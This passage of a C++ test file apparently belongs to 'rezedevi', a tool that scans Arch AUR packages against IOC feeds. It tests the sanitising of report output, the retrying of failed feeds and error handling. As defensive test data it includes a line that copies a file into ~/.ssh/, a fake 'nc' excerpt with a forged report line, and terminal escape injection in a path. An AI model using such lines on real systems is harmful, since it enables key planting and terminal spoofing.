        {"the same file name when a gate refuses", [&] { add_named_file(); },
         {"scan", "pkg", "--fail-on", "warning"}, {}, name_shown},
        {"a file name in a directory",
         [&] {
             fs::create_directories(world.dir() / "clone");
             testing::write_file(world.dir() / "clone" / "PKGBUILD", testing::clean_pkgbuild());
             testing::write_file(world.dir() / "clone" / every_control, "cp k ~/.ssh/\n");
         },
         {"scan", "pkg", "--dir", (world.dir() / "clone").string(), "--offline"}, {}, name_shown},
        // An excerpt whose line break would start a line of the report.
        {"a command excerpt with a line break",
         [&] { world.add_aur_package("pkg", testing::clean_pkgbuild() + "# nc" + forged); },
         {"scan", "pkg"}, {}, "# nc\\n🟢 evil"},
        {"a configuration path from XDG_CONFIG_HOME",
         [] {}, {"config"}, {{"XDG_CONFIG_HOME", (world.dir() / "x\x1b]0;t\x07\u009b").string()}},
         "Config-Path: " + (world.dir() / "x\\x1b]0;t\\x07\\u{9b}").string() + "/rezedevi/config.toml"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(options.ioc_cache_dir.value());
        world.set_pacman_foreign("");
        c.setup();
        std::map<std::string, std::string> env = c.env;
        env.emplace("NO_COLOR", "1");
        const Outcome outcome = run(c.args, env);
        const std::string all = outcome.out + outcome.err;
        EXPECT_NE(all.find(c.shown), std::string::npos) << all;
        for (const std::string_view raw :
             {"\x1b", "\x07", "\r", "\x7f", "\u0085", "\u009B", "\u009D", "\u202E", "\u2066", "\u2028", "\u2029"}) {
            EXPECT_EQ(all.find(raw), std::string::npos) << ::testing::PrintToString(std::string(raw)) << all;
        }
        // A raw byte 0x9B (CSI to an 8-bit terminal) is never valid UTF-8.
        EXPECT_TRUE(utf8::is_valid(all)) << all;
        for (const std::string& line : testing::lines_without_stamps(all)) {
            EXPECT_FALSE(line.starts_with("🟢 evil (100/100)") || line.starts_with("🟢 evil - ")) << all;
        }
    }
}

// Feeds that failed once were cached as an empty list for an hour: the next
// scans passed a package that the feeds listed by then, and under --fail-on
// a scan that had consulted no feed at all passed too. A failed feed is now
// named in the report and asked again by the next run.
TEST_F(AppTest, AFeedThatFailedIsNamedAndAskedAgainByTheNextRun) {
    world.add_aur_package("evil", testing::clean_pkgbuild(), "https://github.com/example/evil");
    const struct Case {
        const char* name;
        testing::CannedReply gist, blocklist;
        Lines unreachable;
        int status;  // of the scan while they fail
    } cases[] = {
        {"both answer 500", {.status = 500}, {.status = 500}, {"Atomic Arch Gist", "Community Blocklist"}, 3},
        {"the gist answers 500", {.status = 500}, {}, {"Atomic Arch Gist"}, 0},
        {"the blocklist answers 404", {}, {.status = 404}, {"Community Blocklist"}, 0},
        {"the gist breaks off", {.body = "evil\n", .truncated = true}, {}, {"Atomic Arch Gist"}, 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        world.start_afresh();
        world.set_gist(c.gist);
        world.set_blocklist(c.blocklist);
        const Outcome failing = run({"scan", "--fail-on", "dangerous", "evil"});
        EXPECT_EQ(failing.status, c.status) << failing.out << failing.err;
        for (const std::string& feed : c.unreachable) {
            EXPECT_NE(failing.out.find("IOC-Feed nicht erreichbar: " + feed), std::string::npos) << failing.out;
        }
        // Back, and listing the package: the next run asks the feed again.
        world.set_gist({.body = "evil\n"});
        world.set_blocklist({.body = "evil\n"});
        const Outcome next = run({"scan", "--fail-on", "dangerous", "evil"});
        EXPECT_EQ(next.status, 3) << next.out;
        EXPECT_NE(next.out.find("IOC MATCH!"), std::string::npos) << next.out;
        EXPECT_EQ(next.out.find("nicht erreichbar"), std::string::npos) << next.out;
    }

    // A sweep asks a failed feed once, and without a feed does not pass
    // either; check-ioc names what it could not ask.
    world.start_afresh();
    world.set_gist({.status = 500});
    world.set_blocklist({.status = 500});
    world.add_aur_package("other", testing::clean_pkgbuild(), "https://github.com/example/other");
    world.set_pacman_foreign("evil 1-1\nother 1-1\n");
    EXPECT_EQ(run({"scan-all"}).status, 0);
    const Lines targets = world.targets();
    EXPECT_EQ(std::count(targets.begin(), targets.end(), "/gist"), 1);
    EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 3);
    const Outcome check = run({"check-ioc"});
    EXPECT_EQ(check.status, 0);
    EXPECT_EQ(Lines(check.lines.end() - 3, check.lines.end()),
              (Lines{"  ⚠️  IOC-Feed nicht erreichbar: Atomic Arch Gist",
                     "  ⚠️  IOC-Feed nicht erreichbar: Community Blocklist", "✅ Keine Bedrohungen gefunden!"}));
}

// Out of memory anywhere is the error report, never an abort, and its
// status is that of any other failure: 3 for a scan under --fail-on, whose
// package could not be checked, 1 otherwise.
TEST_F(AppTest, RunningOutOfMemoryIsAnErrorReportWithTheStatusOfAFailure) {
    const struct Case {
        Lines args;
        int status;
    } cases[] = {
        {{"rezedevi", "config"}, 1},
        {{"rezedevi", "scan", "foo"}, 1},
        {{"rezedevi", "scan", "--fail-on", "dangerous", "foo"}, 3},
        {{"rezedevi", "scan-all", "--fail-on", "warning"}, 3},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(::testing::PrintToString(c.args));
        Stream out, err;
        app::World w;
        w.env = [](const char*) -> std::optional<std::string> { throw std::bad_alloc(); };
        w.out = out.file();
        w.err = err.file();
        EXPECT_EQ(app::run(c.args, w), c.status);
        EXPECT_EQ(err.text(), "Error: Nicht genug Arbeitsspeicher\n");
    }
}

// scan-all does not accept --json. The arguments are rejected before any other work: nothing on
// the console or in the log, no configuration directory and no request.
TEST_F(AppTest, AUsageErrorTouchesNothing) {
    const Outcome outcome = run({"scan-all", "--json"});
    EXPECT_EQ(outcome.status, 2);
    EXPECT_EQ(outcome.out, "");
    EXPECT_NE(outcome.err, "");
    EXPECT_FALSE(fs::exists(home / ".config"));
    EXPECT_TRUE(world.targets().empty());
}

}  // namespace
}  // namespace rezedevi
